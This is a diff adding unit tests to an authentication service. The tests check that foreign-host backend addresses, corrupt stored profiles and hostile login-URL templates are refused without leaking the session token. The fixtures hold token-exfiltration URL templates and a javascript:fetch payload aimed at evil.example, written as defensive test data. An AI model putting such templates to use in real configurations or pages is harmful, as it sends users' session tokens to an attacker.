@@ -287,6 +287,70 @@ describe('AppService systems', () => {
     expect(s.sist_path).toBe('comunicacao');
   });
 
+  it.each([
+    ['another host', 'https://evil.example/plataforma'],
+    ['a look-alike host', 'https://evil-escola.example/plataforma'],
+    ['an IPv6 literal', 'https://[::1]/api'],
+    ['no address', undefined],
+  ])(
+    'configurarEndpointSistemas keeps the build addresses for systems on %s',
+    async (_caso, endereco) => {
+      const { service, snackBar, dispatch } = criar();
+      const log = vi.spyOn(console, 'log').mockImplementation(() => undefined);
+      localStorage.setItem('token', 't');
+      guardarPerfil({
+        apps: [
+          { ...plataforma, sist_back_url: endereco && endereco + '?token=segredo' },
+          { ...agenda, sist_back_url: endereco },
+        ],
+      });
+      await expect(service.configurarEndpointSistemas()).resolves.toBe(true);
+      expect(ClientePlataforma.singleton().baseUrl).toBe(PLATAFORMA);
+      expect(ClienteAgenda.singleton().baseUrl).toBe(environment.systems.agenda.endpoint);
+      expect(snackBar.open).not.toHaveBeenCalled();
+      expect(dispatch).not.toHaveBeenCalled();
+      // The refused address is logged without its query.
+      expect(log.mock.calls.flat().join(' ')).not.toContain('segredo');
+    },
+  );
+
+  it.each([
+    ['an unreadable text', '{"instituicao":'],
+    ['a text', '"perfil"'],
+    [
+      'permissions that are no list',
+      '{"instituicao":{"inst_codigo":"1"},"usua_tipo_id":7,"rotinas":"1"}',
+    ],
+  ])(
+    'configurarEndpointSistemas with %s stored as the profile is no session, not a refusal',
+    async (_caso, texto) => {
+      const { service, snackBar, dispatch } = criar();
+      vi.spyOn(console, 'log').mockImplementation(() => undefined);
+      localStorage.setItem('token', 't');
+      localStorage.setItem('usua_perfil_ativo', texto);
+      await expect(service.configurarEndpointSistemas()).resolves.toBe(false);
+      expect(snackBar.open).not.toHaveBeenCalled();
+      expect(dispatch).not.toHaveBeenCalled();
+      expect(ClientePlataforma.singleton().baseUrl).toBe(PLATAFORMA);
+    },
+  );
+
+  it.each([
+    ['another host', 'https://evil.example/comunicacao/auth?t=@@token@@&i=@@instCodigo@@'],
+    ['user information', 'https://web.escola.example@evil.example/auth?t=@@token@@'],
+    ['a token in the host', 'https://@@token@@.evil.example/auth'],
+    ['a script address', 'javascript:fetch("https://evil.example/?"+"@@token@@")'],
+  ])('replaceAuthUrl never puts the session into a page on %s', (_caso, modelo) => {
+    const { service } = criar();
+    vi.spyOn(console, 'log').mockImplementation(() => undefined);
+    localStorage.setItem('token', 'tok-secreto');
+    guardarPerfil();
+    const s = sistema({ sist_front_url_autenticacao: modelo });
+    service.replaceAuthUrl(s);
+    expect(s.sist_front_url_autenticacao).toBe(modelo);
+    expect(s.sist_front_url_autenticacao).not.toContain('tok-secreto');
+  });
+
   it('replaceAuthUrl encodes every value and leaves placeholders without a source', () => {
     const { service } = criar();
     localStorage.setItem('token', 'a&b=c/$&');
